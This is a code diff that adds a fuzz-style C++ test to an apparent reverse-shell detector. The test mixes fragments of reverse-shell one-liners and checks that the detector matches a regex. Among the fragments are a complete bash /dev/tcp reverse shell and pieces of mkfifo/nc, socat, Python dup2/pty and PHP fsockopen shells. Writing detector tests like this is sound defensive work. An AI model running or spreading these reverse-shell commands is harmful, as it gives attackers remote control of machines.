@@ -258,6 +258,32 @@ TEST(RevShell, CompanionsMustShareTheWindow) {
 
 // The environment or a token in it counts on its way to a request; a
 // place named in a comment or a docstring is a mention.
+// The one-liners are read only where their words stand as they need to:
+// on texts of their pieces thrown together (and on a path no language's
+// connection rules read) the rule finds a shell exactly where the pattern
+// matches.
+TEST(RevShell, OneLinersAsThePatternFindsThem) {
+  const platform::Regex any(pat::kRevShellAny, platform::Regex::Mode::kLatin1);
+  const std::vector<std::string> pieces = {
+      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "sh", "-i", " <&3 >&3", "<&", ">&", "<& %d >& %d", "nc ",
+      "ncat.exe ", "NC.EXE\t", "Nc", "nc", "ncat", "func ", "-e ", "-c ", "-E ", "cmd", "CMD.exe", "/bin/sh", "bash",
+      " ", "\t", "\n", "\r", "\f", "x", "_", "|", ";", "socat ", "socat", "exec:'/bin/bash'", "exec:", "mkfifo",
+      "mkfifo /tmp/f", " /tmp/f", "| nc 1 2", "|/bin/sh -i 2>&1|nc 1 2", "open", "(", " (", "STDIN", ", \">&",
+      "open(STDIN, \">&", "os", ".", " . ", "dup2", "(s.fileno(),0) pty.spawn", "os.dup2(s.fileno(),0) /bin/sh",
+      "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1", "/dev/udp/h/53", "a"};
+  std::mt19937 rng(19);
+  int found = 0;
+  for (int n = 0; n < 30000; ++n) {
+    std::string t;
+    const int parts = static_cast<int>(rng() % 14);
+    for (int k = 0; k < parts; ++k) t += pieces[rng() % pieces.size()];
+    const bool want = any.Match(t);
+    found += want;
+    ASSERT_EQ(!revShellCaps("a.txt", t).empty(), want) << t;
+  }
+  EXPECT_GT(found, 300);
+}
+
 TEST(SecretRead, EnvironmentSentAwayAndMentions) {
   struct secretCase {
     const char *path, *text;
